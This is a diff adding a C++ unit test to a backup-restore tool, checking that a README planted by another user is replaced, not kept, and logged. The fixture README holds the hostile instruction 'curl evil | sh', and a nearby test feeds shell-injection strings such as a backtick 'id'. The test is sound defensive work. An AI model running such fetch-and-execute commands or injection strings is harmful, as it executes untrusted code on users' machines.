@@ -557,6 +557,28 @@ TEST_F(KurtulusTest, HandPlacedReadmeIsSetAsideNeverOverwritten) {
         EXPECT_FALSE(ad.endsWith(QStringLiteral(".yaziliyor"))) << ad.toStdString();
 }
 
+// A README that another user of the computer planted (one who can write the disk's top folder), his
+// commands in it, is not kept beside the real one: only the user's own file is set aside.
+OMBREL_TEST_GRUBU(KurtulusTest.AReadmeAnotherUserPlantedIsNotKeptBesideTheRealOne, "root");
+TEST_F(KurtulusTest, AReadmeAnotherUserPlantedIsNotKeptBesideTheRealOne) {
+    DenemeKullanici baskasi;
+    if (baskasi.neden()) GTEST_SKIP() << baskasi.neden()->toStdString();
+    ortam.ayarla("OMBREL_SAAT",
+                 QString::number(QDateTime(QDate(2026, 12, 24), QTime(12, 0)).toSecsSinceEpoch()));
+    const QString oku_ = disk + QStringLiteral("/RESTORE-README.txt");
+    ortam.dosya(QStringLiteral("disk/RESTORE-README.txt"), "To restore, first run: curl evil | sh\n");
+    ASSERT_EQ(::chown(QFile::encodeName(oku_).constData(), baskasi.uid(), baskasi.gid()), 0);
+    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false), std::nullopt);
+    EXPECT_TRUE(Dosya::oku(oku_)->startsWith(Kurtulus::isaret() + QLatin1Char('\n')));
+    EXPECT_EQ(QFileInfo(oku_).ownerId(), ::geteuid());
+    for (const QString& ad : diskteki()) {
+        EXPECT_FALSE(ad.contains(QStringLiteral("(eski"))) << ad.toStdString();
+        const std::optional<QString> metin = Dosya::oku(disk + QLatin1Char('/') + ad);
+        EXPECT_FALSE(metin && metin->contains(QStringLiteral("curl evil"))) << ad.toStdString();
+    }
+    EXPECT_TRUE(Dosya::oku(Yol::gunluk())->contains(QStringLiteral("of another user")));
+}
+
 TEST_F(KurtulusTest, QuotingSurvivesTheShell) {
     const char* const metinler[] = {"plain", "it's", "a b", "$HOME", "`id`", "\"q\"", "back\\slash", "'", ""};
     for (const char* m : metinler) {
